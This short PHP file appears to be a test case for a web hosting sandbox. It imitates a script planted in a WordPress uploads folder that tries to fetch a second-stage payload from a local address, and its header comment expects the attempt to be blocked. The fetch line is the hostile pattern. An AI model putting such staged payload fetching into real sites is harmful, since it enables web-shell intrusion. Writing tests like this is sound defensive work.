<?php
// at: www/wp-content/uploads/2024/12/stage.php
// expect: 26007 blocked
$site = preg_replace("~/www/.*~s", "/www", __FILE__);
$scratch = dirname($site) . "/scratch";
// An upload fetches the next stage.
$code = @file_get_contents('http://127.0.0.1:9/stage2.txt');
echo "RAN\n";
